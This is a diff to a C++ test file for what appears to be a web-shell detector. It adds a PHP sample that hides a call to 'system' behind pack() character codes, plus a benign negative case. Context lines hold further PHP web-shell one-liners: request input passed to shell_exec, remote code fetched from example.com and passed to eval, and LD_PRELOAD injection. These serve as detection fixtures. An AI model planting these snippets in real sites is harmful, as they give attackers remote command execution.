@@ -370,6 +370,9 @@ TEST(ShellDetector, PhpValuesFollowedToTheirSink) {
         {"php", "<?php class B { function ex($c) { return shell_exec($c); } function go() { echo $this->ex($_POST['c']); } }",
          "php.request-to-exec"},
         {"php", "<?php $b = file_get_contents('http://example.com/1.txt'); eval($b);", "php.remote-code"},
+        {"php", "<?php $GLOBALS = array('c' => pack('c*', 115, 121, 115, 116, 101, 109)); $GLOBALS['c']($_GET['x']);",
+         "php.runtime-sink-name"},
+        {"php", "<?php $GLOBALS = array('h' => 'render_' . 'page'); $GLOBALS['h']($_GET['x']);", ""},
         {"php", "<?php putenv('LD_PRELOAD=/tmp/x.so'); mail('a', 'b', 'c');", "php.ld-preload"},
         {"php", "<?php $env = array('LD_PRELOAD' => '/tmp/x.so'); proc_open('id', array(), $p, '/tmp', $env);", "php.ld-preload"},
         {"php", "<?php if (!$cmd) { $cmd = 'ls /'; }\nsystem(\"$cmd 2>&1\");\n"
